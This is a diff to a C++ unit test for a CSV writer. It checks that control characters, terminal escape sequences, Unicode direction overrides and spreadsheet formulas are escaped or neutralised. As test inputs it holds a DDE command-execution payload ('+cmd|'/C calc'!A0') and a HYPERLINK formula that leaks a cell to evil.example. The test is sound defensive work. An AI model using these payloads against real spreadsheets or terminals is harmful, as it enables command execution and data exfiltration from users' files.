@@ -16,6 +16,7 @@ struct Field {
     const char* name;
     std::string_view text;
     std::string_view written;
+    CsvText kind = CsvText::FromOutside;
 };
 
 void PrintTo(const Field& field, std::ostream* os) { *os << field.name; }
@@ -24,7 +25,7 @@ class CsvFields : public ::testing::TestWithParam<Field> {};
 
 TEST_P(CsvFields, AreQuotedWhereNeededAndNeverAFormula) {
     std::string out;
-    AppendCsvField(out, GetParam().text);
+    AppendCsvField(out, GetParam().text, GetParam().kind);
     EXPECT_EQ(out, GetParam().written);
 }
 
@@ -34,11 +35,23 @@ INSTANTIATE_TEST_SUITE_P(
         Field{"Plain", "Denver", "Denver"}, Field{"Empty", "", ""},
         Field{"Comma", "Boulder, CO", "\"Boulder, CO\""},
         Field{"Quote", "The \"Point\"", "\"The \"\"Point\"\"\""},
-        Field{"LineBreak", "a\r\nb", "\"a\r\nb\""},
+        // no control character reaches the file: shown as the text output shows it
+        Field{"LineBreak", "a\r\nb", "a\\u000D\\u000Ab"},
+        Field{"ClearScreen", "\x1b[2JHut", "\\u001B[2JHut"},
+        Field{"WindowTitle", "\x1b]0;owned\aHut", "\\u001B]0;owned\\u0007Hut"},
+        Field{"Nul", std::string_view("a\0b", 3), "a\\0b"},
+        Field{"RightToLeftOverride", "A\u202e1,B", "\"A\\u202E1,B\""},
+        Field{"BadUtf8", "caf\xe9", "caf\\xE9"}, Field{"Backslash", "C:\\sites", "C:\\\\sites"},
+        Field{"Umlaut", "H\u00fctte", "H\u00fctte"},
+        // a message's quoted texts are shown already: their escapes stay as they are
+        Field{"MessageKeepsItsEscapes", "Elevation \"\\u001B[2J\\\\\" is not a number.",
+              "\"Elevation \"\"\\u001B[2J\\\\\"\" is not a number.\"", CsvText::Message},
+        Field{"MessageWithARawControl", "a\x1b[2J", "a\\u001B[2J", CsvText::Message},
         // a spreadsheet would run these
         Field{"Equals", "=1+2", "'=1+2"}, Field{"Plus", "+cmd|'/C calc'!A0", "'+cmd|'/C calc'!A0"},
         Field{"Minus", "-1+1", "'-1+1"}, Field{"At", "@SUM(A1:A9)", "'@SUM(A1:A9)"},
-        Field{"Tab", "\t=1", "'\t=1"}, Field{"CarriageReturn", "\r=1", "\"'\r=1\""},
+        // a tab or a carriage return in front is an escape now, which no spreadsheet runs
+        Field{"Tab", "\t=1", "\\u0009=1"}, Field{"CarriageReturn", "\r=1", "\\u000D=1"},
         Field{"FormulaThatNeedsQuotes", "=HYPERLINK(\"http://evil.example/?leak=\"&B3,\"Click\")",
               "\"'=HYPERLINK(\"\"http://evil.example/?leak=\"\"&B3,\"\"Click\"\")\""},
         // a number stays a number
